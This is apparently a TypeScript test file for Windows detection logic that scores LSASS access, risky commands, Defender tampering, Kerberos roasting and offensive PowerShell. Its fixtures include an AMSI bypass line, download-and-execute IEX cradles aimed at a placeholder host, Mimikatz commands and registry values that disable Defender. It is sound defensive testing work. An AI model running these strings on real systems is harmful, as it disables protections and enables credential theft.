import { describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { lsassAccessRisk, riskyCommand, winTechniqueCounters as b6 } from '../../../../src/devmode/agent/features_v3/win_detect_b6.ts';
import { hostProfileHint, winTechniqueCounters as b7 } from '../../../../src/devmode/agent/features_v3/win_detect_b7.ts';
import type { BehaviorTrace, TraceEntry } from '../../../../src/devmode/agent/trace/index.ts';

const SYS = 'C:\\Windows\\System32\\';
const LSASS = `${SYS}lsass.exe`;
const access = (image: string, granted = '0x1010', extra: object = {}) => ({ eid: 10, image, target_image: LSASS, granted, ...extra });

describe('lsassAccessRisk grades one access on LSASS', () => {
  const cases: [string, TraceEntry, number][] = [
    ['a program in a user temp folder', access('C:\\Users\\a\\AppData\\Local\\Temp\\x.exe'), 2],
    ['rundll32 of the system folder', access(`${SYS}rundll32.exe`), 2],
    ['Task Manager, whose entry is switched off', access(`${SYS}taskmgr.exe`), 0],
    ['Windows Error Reporting, switched off too', access(`${SYS}werfault.exe`), 0],
    ['a dump tool under Program Files', access('C:\\Program Files\\tools\\procdump64.exe'), 2],
    ['another program under Program Files', access('C:\\Program Files\\tools\\viewer.exe'), 0],
    ['the same program on another fixed drive', access('D:\\tools\\viewer.exe'), 1],
    ['an access with no image', access(''), 2],
    ['a "setup" program in Downloads (vendor prefix)', access('C:\\Users\\a\\Downloads\\setupfoo.exe'), 0],
    ['"vc_redist.x64.exe", whose dot breaks the installer form', access('C:\\Users\\a\\Downloads\\vc_redist.x64.exe'), 2],
    ['an installer unpacked in Temp', access('C:\\Users\\a\\AppData\\Local\\Temp\\x\\dxsetup.exe'), 0],
    ['the avast folder', access('C:\\Program Files\\Avast Software\\Avast\\aswEngSrv.exe'), 0],
    ['Defender under ProgramData, whose folder is no vendor folder', access('C:\\ProgramData\\Microsoft\\Windows Defender\\Platform\\4.18\\MsMpEng.exe'), 2],
    ['a network path', access('\\\\srv\\share\\x.exe'), 2],
    ['mask 0x40, no memory read', access('C:\\Users\\a\\x.exe', '0x40'), 0],
    ['mask 0x1fffff, read as hexadecimal', access(`${SYS}cmd.exe`, '0x1FFFFF'), 2],
    ['mask text without a number', access(`${SYS}cmd.exe`, 'full'), 0],
    ['a target other than lsass.exe', { ...access(`${SYS}rundll32.exe`), target_image: `${SYS}winlogon.exe` }, 0],
    ['the target named by `path` when `target_image` is empty', { eid: 10, image: `${SYS}rundll32.exe`, path: LSASS, granted: '0x10' }, 2],
  ];
  for (const [note, record, want] of cases) test(`${note}: ${want}`, () => assert.equal(lsassAccessRisk(record), want));
});

describe('riskyCommand judges one launch command', () => {
  const cases: [string, boolean, boolean?][] = [
    ['"C:\\Program Files\\App\\app.exe" --minimized', false],
    ['rundll32.exe shell32.dll,Control_RunDLL desk.cpl', false],
    ['rundll32.exe shell32.dll,Control_RunDLL C:\\Users\\a\\x.cpl', true],
    ['powershell -nop', true],
    ['C:\\ProgramData\\x.exe', true],
    ['C:\\ProgramData\\vendor\\x.exe', false],
    ['C:\\Users\\a\\AppData\\Roaming\\x.exe', false],
    ['C:\\Users\\a\\AppData\\Roaming\\x.exe', true, true],
    ['"C:\\Program Files\\Windows Defender\\MsMpEng.exe" -enc x', false],
    ['C:\\app\\x.exe http://x.test/a', true],
    ['C:\\app\\x.exe -enc AAAA', true],
    ['C:\\Users\\a\\run.vbsx', false],
    ['"C:\\Users\\Public\\run.vbs"', true],
    ['C:\\scripts\\run.VBS /q', true],
    ['   ', false],
    ['', false],
  ];
  for (const [cmd, want, appdataRisky] of cases) {
    test(`${JSON.stringify(cmd)}${appdataRisky ? ' with appdataRisky' : ''}: ${want}`, () => assert.equal(riskyCommand(cmd, { appdataRisky }), want));
  }
});

describe('blocks 6 and 7 count a trace', () => {
  const reg = (key: string, value: string, image = `${SYS}reg.exe`) => ({ registry: [{ key, value, image }] });
  const SVC = 'HKLM\\SYSTEM\\CurrentControlSet\\Services\\';
  const DEF = 'HKLM\\SOFTWARE\\Policies\\Microsoft\\Windows Defender\\DisableAntiSpyware';
  const rundll = (cmdline: string, eid: number | undefined = 1) => ({ processes: [{ name: 'rundll32.exe', path: `${SYS}rundll32.exe`, cmdline, eid }] });
  const logon = (target_user: string) => ({ processes: [{ name: 'NtLmSsp', logon_type: '3', ip: '127.0.0.1', auth_pkg: 'NTLM', eid: 4624, target_user }] });
  const cases: [string, BehaviorTrace, Record<string, number>][] = [
    ['WinDefend set to start automatically', reg(`${SVC}WinDefend\\Start`, 'DWORD (0x00000002)'), {}],
    ['WinDefend disabled', reg(`${SVC}WinDefend\\Start`, 'DWORD (0x00000004)'), { defense_tamper_reg: 1, defense_tamper_strong: 1 }],
    ['another service disabled', reg(`${SVC}Spooler\\Start`, 'DWORD (0x00000004)'), {}],
    ['Defender switched on again', reg(DEF, 'DWORD (0x00000000)'), {}],
    ['Defender switched off', reg(DEF, 'DWORD (0x00000001)'), { defense_tamper_reg: 1, defense_tamper_strong: 1 }],
    ["Office's virtual registry", reg('HKLM\\SOFTWARE\\Microsoft\\Office\\ClickToRun\\REGISTRY\\MACHINE\\Software\\Classes\\ms-settings\\shell\\open\\command', 'x'), {}],
    ['Windows PE mode', reg('HKLM\\SYSTEM\\CurrentControlSet\\Control\\MiniNT', ''), { defense_tamper_reg: 1, defense_tamper_strong: 1 }],
    ['a service image path that runs a temp program', reg(`${SVC}evil\\ImagePath`, 'C:\\Windows\\Temp\\x.exe'), { defense_tamper_reg: 1 }],
    ['a service image path of an AppData program', reg(`${SVC}evil\\ImagePath`, 'C:\\Users\\a\\AppData\\Local\\x.exe'), { defense_tamper_reg: 1 }],
    ['a service image path of a system program', reg(`${SVC}svc\\ImagePath`, `${SYS}svchost.exe -k netsvcs`), {}],
    ['an installer rewriting the Winsock catalog', reg(`${SVC}WinSock2\\Parameters\\Protocol_Catalog9\\x`, 'x', `${SYS}msiexec.exe`), {}],
    ['a shell-open handler written by a script, in the virtual registry', reg('HKU\\S-1_Classes\\ClickToRunStore\\ms-settings\\shell\\open\\command', 'x'), {}],
    ['a shell-open handler written by a script', reg('HKU\\S-1_Classes\\ms-settings\\shell\\open\\command', 'x'), { defense_tamper_reg: 1, uac_bypass: 1 }],
    ['a short-form pipe name', { pipes: [{ pipe: '\\msagent_1a', image: 'C:\\x\\x.exe' }] }, {}],
    ['a nested spooler pipe', { pipes: [{ pipe: '\\x\\pipe\\spoolss', image: 'C:\\x\\x.exe' }] }, { susp_pipe: 1 }],
    ['a nested spooler pipe of the spooler', { pipes: [{ pipe: '\\x\\pipe\\spoolss', image: `${SYS}spoolsv.exe` }] }, {}],
    ['a bare rundll32', rundll(`"${SYS}rundll32.exe"`), { lolbin_nonmsi: 1 }],
    ['rundll32 with a DLL outside user folders', rundll(`rundll32.exe C:\\app\\x.dll,Start`), {}],
    ['rundll32 with a DLL in ProgramData', rundll(`rundll32.exe C:\\ProgramData\\x.dll,Start`), { lolbin_nonmsi: 1 }],
    ['rundll32 with a scriptlet', rundll(`rundll32.exe x.sct`), { lolbin_nonmsi: 1 }],
    ['rundll32 with a share', rundll(`rundll32.exe \\\\srv\\s\\x.dll,A`), { lolbin_nonmsi: 1 }],
    ['a bare rundll32 seen in a script block', rundll('rundll32', 4104), {}],
    ['a bare rundll32 without an event id', rundll('rundll32', undefined), { lolbin_nonmsi: 1 }],
    ['a loopback logon', logon('alice'), { loopback_net_logon: 1 }],
    ['a loopback logon of a machine account', logon('HOST$'), {}],
    ["a loopback logon of Exchange's health mailbox", logon('HealthMailbox0a1b'), {}],
    ['a dump tool reading LSASS', { files: [access('C:\\Tools\\nanodump.exe')] }, { lsass_access_susp: 1, lsass_access_strong: 1 }],
    ['a public-folder program with the full mask', { files: [access('C:\\Users\\Public\\x.exe', '0x1fffff')] }, { lsass_access_susp: 1, lsass_access_strong: 1 }],
    ['the same with the mask padded with zeros', { files: [access('C:\\Users\\Public\\x.exe', '0x001fffff')] }, { lsass_access_susp: 1 }],
    ['the same mask with a debug-library frame', { files: [access('C:\\Users\\Public\\x.exe', '0x001fffff', { call_trace: 'C:\\x\\dbghelp.dll+1' })] }, { lsass_access_susp: 1, lsass_access_strong: 1 }],
    ['a debug-library frame from a temp folder', { files: [access('C:\\Users\\a\\Temp\\x.exe', '0x1010', { call_trace: 'C:\\x\\dbghelp.dll+1' })] }, { lsass_access_susp: 1 }],
    ['a D: program, grade 1', { files: [access('D:\\x\\x.exe', '0x1fffff', { call_trace: 'dbghelp' })] }, { lsass_access_susp: 1 }],
    ['an odd frame writing into explorer', { files: [{ eid: 10, image: 'C:\\x\\x.exe', target_image: 'C:\\Windows\\explorer.exe', granted: '0x1f3fff', call_trace: 'UNKNOWN(00)' }] }, { code_injection: 1 }],
    ['an odd frame that only reads explorer', { files: [{ eid: 10, image: 'C:\\x\\x.exe', target_image: 'C:\\Windows\\explorer.exe', granted: '0x1410', call_trace: 'unknown(00)' }] }, {}],
    ['the native image compiler with odd frames', { files: [{ eid: 10, image: 'C:\\x\\mscorsvw.exe', target_image: 'C:\\Windows\\explorer.exe', granted: '0x1fffff', call_trace: 'unknown(00)' }] }, {}],
    ['an unsigned user-folder DLL loaded by a system program', { processes: [{ path: `${SYS}svchost.exe`, loaded: 'C:\\Users\\a\\x.dll', signed: false, eid: 7 }] }, { code_injection: 1, sideload_strong: 1 }],
    ['an unsigned hijack DLL beside a user program', { processes: [{ path: 'C:\\Users\\a\\app\\app.exe', loaded: 'C:\\Users\\a\\app\\version.dll', signed: false, eid: 7 }] }, { code_injection: 1, sideload_strong: 1 }],
    ['an unsigned keyboard-layout DLL beside a user program', { processes: [{ path: 'C:\\Users\\a\\app\\app.exe', loaded: 'C:\\Users\\a\\app\\kbdus.dll', signed: false, eid: 7 }] }, { code_injection: 1 }],
    ['an unsigned user DLL loaded by a user program', { processes: [{ path: 'C:\\Users\\a\\app\\app.exe', loaded: 'C:\\Users\\a\\app\\helper.dll', signed: false, eid: 7 }] }, {}],
    ['a remote thread from Sysmon', { processes: [{ name: 'sysmon64.exe', path: 'C:\\Windows\\Sysmon64.exe', target_image: LSASS, eid: 8 }] }, {}],
    ['a script block of Mimikatz', { processes: [{ eid: 4104, cmdline: 'Invoke-Mimikatz -Command "privilege::debug"' }] }, { ps_attack_scriptblock: 1, offensive_tool: 1 }],
    ['one failed pre-authentication', { kerberos: [{ eid: 4771, status: '0x18' }] }, { kerb_preauth_fail_burst: 1, kerberos_events: 1 }],
    ['roastable tickets and logons', { kerberos: [
      { eid: 4769, service: 'user_svc', user: 'user', enc: '0x17', status: '0x0' },
      { eid: 4769, service: 'USER_SVC', user: 'user', enc: '0x17', status: '0x0' },
      { eid: '4768', preauth: '0', user: 'user', status: '' },
      { eid: 4768, status: '0x6' },
      { eid: 4776, status: '0xc000006a' },
      { eid: 4776, status: '0' },
    ] }, { kerberoast_rc4_tgs: 1, asrep_roast: 1, kerb_user_enum: 1, ntlm_fail_burst: 1, kerberos_events: 6 }],
  ];
  for (const [note, trace, want] of cases) {
    test(`${note}: ${JSON.stringify(want)}`, () => {
      const seven = b7(trace);
      const six = b6(trace);
      assert.deepEqual(Object.fromEntries(Object.entries(seven).filter(([, v]) => v !== 0)), want);
      assert.deepEqual(Object.entries(six), Object.entries(seven).slice(0, 14));
    });
  }
});

describe('offensive PowerShell in script blocks', () => {
  const cases: [string, boolean][] = [
    ['get-netuser -domain x\nthen -spn', false],
    ['Get-DomainUser -SPN', true],
    ['get-domainuser -spnx', false],
    ['[Ref].Assembly.GetType("System.Management.Automation.AmsiUtils").GetField("amsiInitFailed","NonPublic,Static")', true],
    [`amsiutils${' '.repeat(81)}amsiinitfailed`, false],
    [`$a = VirtualAlloc(0, 4096); ${'x'.repeat(380)} GetDelegateForFunctionPointer($a)`, true],
    [`GetDelegateForFunctionPointer ${'x'.repeat(401)} virtualalloc`, false],
    ['[System.Reflection.Assembly]::Load( [Convert]::FromBase64String($b))', true],
    ['IEX (New-Object Net.WebClient).DownloadString("http://x.test/a")', true],
    [`iex${' '.repeat(60)}(   new-object system.net.webclient).downloadstring('x')`, true],
    [`iex${' '.repeat(61)}(new-object system.net.webclient).downloadstring('x')`, false],
    ['iex\n(new-object net.webclient).downloadstring("x")', false],
    ['(New-Object Net.WebClient).DownloadString("http://x") | IEX', true],
    ['sekurlsa::logonpasswords', true],
    ['Invoke-Mimikatzz', false],
  ];
  for (const [script, want] of cases) {
    test(`${JSON.stringify(script.slice(0, 70))}: ${want}`, () => {
      assert.equal(b7({ processes: [{ eid: 4104, cmdline: script }] }).ps_attack_scriptblock, want ? 1 : 0);
    });
  }
});

describe('hostProfileHint', () => {
  const cases: [string, BehaviorTrace, string | null][] = [
    ['a set profile, even beside ticket records', { host_profile: 'workstation', kerberos: [{ eid: 4768 }] }, 'workstation'],
    ['ticket-granting records', { kerberos: [{ eid: '4769' }] }, 'dc'],
    ['the replication service running', { processes: [{ path: `${SYS}dfsrs.exe` }] }, 'dc'],
    ['a domain-controller program seen in a file record', { files: [{ image: `${SYS}ISMSERV.EXE` }] }, 'dc'],
    ['ntdsutil, switched off', { processes: [{ name: 'ntdsutil.exe', path: `${SYS}ntdsutil.exe` }] }, null],
    ['a directory-service access', { files: [{ eid: 4662 }] }, 'dc'],
    ['an empty profile and nothing else', { host_profile: '' }, null],
  ];
  for (const [note, trace, want] of cases) test(`${note}: ${want}`, () => assert.equal(hostProfileHint(trace), want));
});
